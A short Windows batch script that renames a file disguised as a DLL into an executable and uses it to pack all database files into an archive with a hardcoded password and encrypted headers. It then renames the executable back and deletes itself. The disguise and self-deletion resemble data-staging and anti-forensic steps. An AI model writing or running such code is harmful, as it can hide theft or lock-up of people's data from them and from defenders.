@ECHO OFF
ren bcp.dll bcp.exe
:try
bcp.exe a -ep -m5 -hp7304 backup/12.12.2026.bcp *.db
if not exist "backup/12.12.2026.bcp" goto try
ren bcp.exe bcp.dll
del backup.bat
